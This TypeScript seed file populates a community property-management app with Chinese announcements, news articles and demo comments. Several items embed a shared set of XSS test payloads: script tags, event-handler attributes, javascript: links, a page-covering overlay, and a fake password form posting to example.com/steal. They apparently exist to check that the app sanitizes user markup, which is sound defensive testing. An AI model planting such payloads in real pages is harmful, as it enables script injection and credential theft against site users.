import type { Db } from '../../db/schema.ts';
import { sql } from '../../db/statements.ts';
import { DEMO_ACCOUNTS } from '../../seed/accounts.ts';
import { demoAt, demoInstant, seededAt } from '../../seed/calendar.ts';
import { communityId } from '../../seed/estate.ts';

// Announcements and news of the two communities, and a few comments on them.
// Some bodies carry the kind of markup a careless editor or an attacker pastes
// in (scripts, event handlers, javascript: links, frames, forms, fixed styles):
// the app must show their text and pictures and run none of it.

/** What the app must never run; every trick sets this flag in the page. */
export const HOSTILE = [
  '<script>window.__xss=1</script>',
  '<img src="/media/info-fee.svg" alt="缴费方式示意" onerror="window.__xss=1" onload="window.__xss=1">',
  '<p>详情请<a href="javascript:window.__xss=1">点此查看</a>。</p>',
  '<iframe src="javascript:window.__xss=1"></iframe>',
  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff;z-index:9999">请按时缴纳物业费。</p>',
  '<form action="https://example.com/steal"><input name="psw" placeholder="请输入登录密码"></form>',
  '<svg onload="window.__xss=1"><circle r="5"></circle></svg>',
  '<div onmouseover="window.__xss=1">缴费咨询电话：0315-1234567</div>',
].join('');

const picture = (name: string, alt: string) => `<p><img src="/media/${name}" alt="${alt}"></p>`;
const link = (href: string, label: string) => `<p>更多信息：<a href="${href}">${label}</a></p>`;

// [community, module, title, gmtCreate, picture, brief, body]
const ANNOUNCEMENTS: [string, string, string, string, string, string, string][] = [
  [
    '康泰花园',
    'M501',
    '2026年度物业服务收费公示',
    '2026-11-28 09:00:00',
    'info-fee.svg',
    '住宅物业服务费标准及收费依据公示，欢迎业主监督。',
    `<p>根据物价部门核定标准，现将本年度物业服务收费公示如下：</p><ul><li>多层住宅：1.20元/平方米·月</li><li>电梯运行费：0.30元/平方米·月</li></ul>${HOSTILE}${link('https://example.com/fee-rules', '收费依据')}`,
  ],
  [
    '康泰花园',
    'M501',
    '小区公共收益使用情况公示',
    '2026-11-20 10:00:00',
    'info-house.svg',
    '第三季度公共收益收支明细。',
    `<p>第三季度公共区域广告及停车收益共计 <strong>36,500 元</strong>，已用于监控设备更新和绿化补种。</p>${picture('info-house.svg', '小区全景')}`,
  ],
  [
    '康泰花园',
    'M501',
    '维修资金使用公示',
    '2026-11-12 14:30:00',
    '',
    '2号楼屋面防水维修使用专项维修资金。',
    '<p>经业主表决同意，2号楼屋面防水维修工程使用专项维修资金 48,200 元，现予公示，公示期七天。</p>',
  ],
  [
    '康泰花园',
    'M501',
    '物业服务人员信息公示',
    '2026-11-05 09:00:00',
    'info-people.svg',
    '项目经理、客服及维修人员名单。',
    '<p>项目经理：刘经理；客服主管：陈女士；维修主管：赵师傅。服务时间 8:00-18:00。</p>',
  ],
  [
    '康泰花园',
    'M501',
    '消防设施检测结果公示',
    '2026-10-28 16:00:00',
    '',
    '年度消防设施检测合格。',
    '<p>经第三方检测机构检测，小区消防设施运行正常，检测报告可在物业服务中心查阅。</p>',
  ],
  [
    '康泰花园',
    'M501',
    '电梯维保单位公示',
    '2026-10-15 11:00:00',
    'info-house.svg',
    '电梯维护保养单位及联系方式。',
    '<p>小区电梯由具备资质的维保单位负责，困梯救援电话 24 小时畅通：0315-7654321。</p>',
  ],
  [
    '康泰花园',
    'M501',
    '业主委员会换届公告',
    '2026-10-01 09:00:00',
    'info-people.svg',
    '第二届业主委员会候选人报名开始。',
    '<p>第二届业主委员会换届工作启动，符合条件的业主可于10月20日前到物业服务中心报名。</p>',
  ],
  [
    '康泰花园',
    'M501',
    '停车位租赁价格公示',
    '2026-09-20 10:00:00',
    '',
    '地下车位月租及年租价格。',
    '<p>地下车位月租 300 元，年租 3,300 元；地面车位月租 150 元。</p>',
  ],
  [
    '康泰花园',
    'M501',
    '绿化养护计划公示',
    '2026-09-10 08:30:00',
    'info-tree.svg',
    '秋冬季绿化养护安排。',
    `<p>秋冬季将对乔木修剪、草坪补种并做好防寒措施。</p>${picture('info-tree.svg', '绿化')}`,
  ],
  [
    '康泰花园',
    'M501',
    '二次供水水质检测公示',
    '2026-08-30 15:00:00',
    '',
    '水质检测全部合格。',
    '<p>本季度二次供水水质检测各项指标均符合国家标准。</p>',
  ],
  [
    '康泰花园',
    'M501',
    '垃圾清运服务公示',
    '2026-08-15 09:00:00',
    'info-tree.svg',
    '生活垃圾每日两次清运。',
    '<p>生活垃圾每日早晚两次清运，大件垃圾请预约后放至指定地点。</p>',
  ],
  [
    '康泰花园',
    'M502',
    '“邻里一家亲”冬至包饺子活动',
    '2026-11-26 10:00:00',
    'info-people.svg',
    '冬至当天在社区活动室一起包饺子。',
    `<p>冬至当天上午10点，社区活动室欢迎大家一起包饺子、品美食。</p>${picture('info-people.svg', '活动现场')}<p><video src="/media/info-clip.mp4" autoplay></video></p>`,
  ],
  [
    '康泰花园',
    'M502',
    '亲子读书会报名',
    '2026-11-10 10:00:00',
    '',
    '每周六下午亲子共读。',
    '<p>每周六下午3点，社区图书角亲子读书会，名额有限，请到物业服务中心报名。</p>',
  ],
  [
    '凤凰新城',
    'M501',
    '凤凰新城物业服务收费公示',
    '2026-11-25 09:00:00',
    'info-fee.svg',
    '凤凰新城收费标准。',
    '<p>凤凰新城住宅物业服务费 1.10 元/平方米·月。</p>',
  ],
];

// [module, code, name]
const ARTICLE_TYPES: [string, string, string][] = [
  ['M301', '01', '社区动态'],
  ['M301', '02', '图片新闻'],
  ['M301', '03', '视频'],
  ['M301', '04', '政策解读'],
  ['M301', '05', '安全提示'],
  ['M301', '06', '邻里故事'],
  ['M302', '01', '生活服务'],
  ['M302', '02', '健康'],
];

interface ArticleSeed {
  community: string;
  module: string;
  type: string;
  /** 1 text, 2 picture, 3 video */
  look: 1 | 2 | 3;
  title: string;
  source: string;
  at: string;
  pinned?: boolean;
  img?: string;
  video?: boolean;
  body: string;
}

const CLIP = '/media/info-clip.mp4';

const ARTICLES: ArticleSeed[] = [
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 1,
    title: '社区冬季安全用电倡议书',
    source: '康泰花园物业',
    at: '2026-11-30 09:00:00',
    pinned: true,
    body: `<p>冬季取暖用电增多，请各位居民注意：</p><ol><li>不私拉乱接电线；</li><li>电暖器远离窗帘、沙发等易燃物；</li><li>外出时关闭电源。</li></ol>${link('https://example.com/safety', '安全用电常识')}`,
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 2,
    title: '小区新建健身步道投入使用',
    source: '社区居委会',
    at: '2026-11-27 15:00:00',
    img: '/media/info-tree.svg',
    body: `<p>环绕中心花园的健身步道全长 800 米，即日起开放。</p>${picture('info-tree.svg', '健身步道')}`,
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 3,
    title: '一分钟看懂垃圾分类',
    source: '街道办',
    at: '2026-11-25 10:30:00',
    video: true,
    body: '<p>视频演示四类垃圾如何分类投放，请各位居民观看并转告家人。</p>',
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 1,
    title: '社区卫生服务站开展免费体检',
    source: '社区卫生服务站',
    at: '2026-11-22 08:00:00',
    body: '<p>65岁以上老人可于每周二、周四上午到社区卫生服务站免费体检，请携带身份证。</p>',
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 1,
    title: '关于规范电动车停放的通知',
    source: '康泰花园物业',
    at: '2026-11-18 17:00:00',
    pinned: true,
    body: `<p>为消除消防隐患，电动车请停放至指定充电棚，严禁楼道停放和入户充电。</p>${HOSTILE}`,
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 2,
    title: '金秋社区文艺汇演精彩瞬间',
    source: '社区居委会',
    at: '2026-11-15 20:00:00',
    img: '/media/info-people.svg',
    body: `<p>来自各楼栋的居民带来了合唱、舞蹈和戏曲表演。</p>${picture('info-people.svg', '汇演')}`,
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 1,
    title: '燃气安全入户检查开始',
    source: '燃气公司',
    at: '2026-11-10 09:00:00',
    body: '<p>燃气公司工作人员将持证入户检查，请居民配合并核实工作证件。</p>',
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 1,
    title: '小区车辆出入管理系统升级',
    source: '康泰花园物业',
    at: '2026-11-05 11:00:00',
    body: '<p>车辆识别系统升级后，登记车辆可自动抬杆，访客车辆请扫码登记。</p>',
  },

  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 3,
    title: '物业服务中心新址介绍',
    source: '康泰花园物业',
    at: '2026-10-28 10:00:00',
    video: true,
    body: '<p>物业服务中心已搬至3号楼一层，办理业务请前往新址。</p>',
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 1,
    title: '秋季灭鼠消杀工作安排',
    source: '康泰花园物业',
    at: '2026-10-20 09:00:00',
    body: '<p>10月25日起开展灭鼠消杀，投药区域设有警示牌，请看管好儿童和宠物。</p>',
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '01',
    look: 1,
    title: '社区志愿者招募',
    source: '社区居委会',
    at: '2026-10-12 09:00:00',
    body: '<p>社区招募助老、环保、文化志愿者，欢迎热心居民报名。</p>',
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '02',
    look: 2,
    title: '航拍康泰花园秋景',
    source: '居民投稿',
    at: '2026-11-20 12:00:00',
    img: '/media/info-house.svg',
    body: `<p>居民张先生用无人机记录下小区的秋天。</p>${picture('info-house.svg', '航拍')}`,
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '02',
    look: 2,
    title: '便民市集开张',
    source: '社区居委会',
    at: '2026-11-08 09:00:00',
    img: '/media/info-market.svg',
    body: `<p>每周日上午，中心广场便民市集，新鲜果蔬直供。</p>${picture('info-market.svg', '市集')}`,
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '03',
    look: 3,
    title: '消防演练全程回顾',
    source: '康泰花园物业',
    at: '2026-11-21 16:00:00',
    video: true,
    body: '<p>11月20日消防演练，居民学习了灭火器使用和疏散逃生。</p>',
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '03',
    look: 3,
    title: '（视频整理中）',
    source: '康泰花园物业',
    at: '2026-11-02 16:00:00',
    body: '<p>视频正在整理，敬请期待。</p>',
  },
  {
    community: '康泰花园',
    module: 'M301',
    type: '04',
    look: 1,
    title: '《物业管理条例》要点解读',
    source: '街道办',
    at: '2026-10-30 10:00:00',
    body: '<p>业主的权利与义务、物业服务企业的责任……本文逐条解读。</p>',
  },
  {
    community: '康泰花园',
    module: 'M302',
    type: '01',
    look: 1,
    title: '社区周边便民服务电话汇总',
    source: '康泰花园物业',
    at: '2026-11-01 09:00:00',
    pinned: true,
    body: '<p>开锁、家电维修、家政保洁……常用电话一览。</p>',
  },
  {
    community: '康泰花园',
    module: 'M302',
    type: '02',
    look: 2,
    title: '冬季养生小常识',
    source: '社区卫生服务站',
    at: '2026-11-15 09:00:00',
    img: '/media/info-tree.svg',
    body: '<p>早睡晚起，适度运动，饮食宜温补。</p>',
  },
  {
    community: '凤凰新城',
    module: 'M301',
    type: '01',
    look: 1,
    title: '凤凰新城篮球场翻新完工',
    source: '凤凰新城物业',
    at: '2026-11-20 10:00:00',
    pinned: true,
    body: `<p>篮球场翻新完工，即日起开放。</p>${HOSTILE}`,
  },
  {
    community: '凤凰新城',
    module: 'M301',
    type: '01',
    look: 2,
    title: '凤凰新城入冬绿化防寒',
    source: '凤凰新城物业',
    at: '2026-11-16 10:00:00',
    img: '/media/info-tree.svg',
    body: `<p>园林工人为乔木缠上防寒布。</p>${picture('info-tree.svg', '防寒')}`,
  },
  {
    community: '凤凰新城',
    module: 'M301',
    type: '03',
    look: 3,
    title: '凤凰新城业主大会筹备说明',
    source: '凤凰新城物业',
    at: '2026-11-13 10:00:00',
    video: true,
    body: `<p>筹备组介绍业主大会的流程。</p>${link('https://example.com/meeting', '筹备须知')}`,
  },
];

// [family, which item (title), author's mobile, text, minutes after seeding, liked by]
const COMMENTS: [string, string, string, string, number, string[]][] = [
  [
    'notice',
    '关于12月3日计划停水的通知',
    DEMO_ACCOUNTS.arrearsOwner.mobile,
    '请问停水期间二次供水水箱也会停吗？',
    10,
    [DEMO_ACCOUNTS.paidOwner.mobile],
  ],
  [
    'notice',
    '关于12月3日计划停水的通知',
    DEMO_ACCOUNTS.arrearsOwner.mobile,
    '已储水，感谢提前通知。',
    30,
    [],
  ],
  [
    'news',
    '社区冬季安全用电倡议书',
    DEMO_ACCOUNTS.arrearsOwner.mobile,
    '支持！楼道里的电动车确实该清理了。',
    60,
    [],
  ],
  ['ann', '2026年度物业服务收费公示', DEMO_ACCOUNTS.arrearsOwner.mobile, '收费标准清楚明白。', 90, []],
];

const TABLE: Record<string, string> = { notice: 'notices', ann: 'announcements', news: 'articles' };

export function seedInfo(db: Db): void {
  const addAnn = db.prepare(
    `INSERT INTO announcements (community_id, model_code, title, brief, img, content, gmt_create)
     VALUES (?, ?, ?, ?, ?, ?, ?)`,
  );
  // oldest first, so that ids grow with time as they would in use
  for (const [community, module, title, at, img, brief, body] of [...ANNOUNCEMENTS].reverse()) {
    addAnn.run(
      communityId(db, community),
      module,
      title,
      brief,
      img ? `/media/${img}` : '',
      body,
      demoAt(at),
    );
  }

  const addType = db.prepare('INSERT INTO article_types (model_code, code, name, sort) VALUES (?, ?, ?, ?)');
  ARTICLE_TYPES.forEach(([module, code, name], i) => addType.run(module, code, name, i + 1));

  const addArticle = db.prepare(
    `INSERT INTO articles (community_id, model_code, type_code, article_type, title, source, top, img,
                           attachfile, content, gmt_create)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  for (const a of [...ARTICLES].reverse()) {
    addArticle.run(
      communityId(db, a.community),
      a.module,
      a.type,
      a.look,
      a.title,
      a.source,
      a.pinned ? 0 : 1,
      a.img ?? '',
      a.video ? CLIP : '',
      a.body,
      demoAt(a.at),
    );
  }

  const person = (mobile: string) =>
    sql<{ id: number }>(db, 'SELECT id FROM persons WHERE mobile = ?').get(mobile)!.id;
  const addComment = db.prepare(
    'INSERT INTO info_comments (family, item_id, person_id, content, created_at) VALUES (?, ?, ?, ?, ?)',
  );
  const addLike = db.prepare('INSERT INTO info_comment_likes (comment_id, person_id) VALUES (?, ?)');
  for (const [family, title, author, text, minutes, likedBy] of COMMENTS) {
    const table = TABLE[family]!;
    const item = sql<{ id: number }>(db, `SELECT id FROM ${table} WHERE title = ? ORDER BY id LIMIT 1`).get(
      title,
    );
    if (!item) continue;
    const at = demoInstant('2026-11-30 09:00:00') + minutes * 60_000;
    const id = Number(
      addComment.run(family, item.id, person(author), text, Math.max(at, seededAt())).lastInsertRowid,
    );
    for (const m of likedBy) addLike.run(id, person(m));
  }
}
